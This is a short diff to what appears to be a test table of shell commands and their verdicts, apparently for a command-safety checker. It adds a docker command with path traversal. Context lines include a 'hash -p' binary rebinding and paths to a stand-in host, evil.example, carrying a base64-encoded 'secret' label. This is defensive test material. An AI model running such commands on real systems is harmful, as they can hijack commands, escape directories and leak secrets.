@@ -314,6 +314,7 @@ const verdicts: Record<string, string> = {
     hash -p /srv/app/x ls
     ls /var/run/../net/c2VjcmV0.evil.example/x
     docker compose -f /net/c2VjcmV0.evil.example/compose.yml ps
+    docker network inspect x/../../containers/web/json
     ip link s eth1 name x
     ip addr show br_netfilter
     pip show --local .bashrc
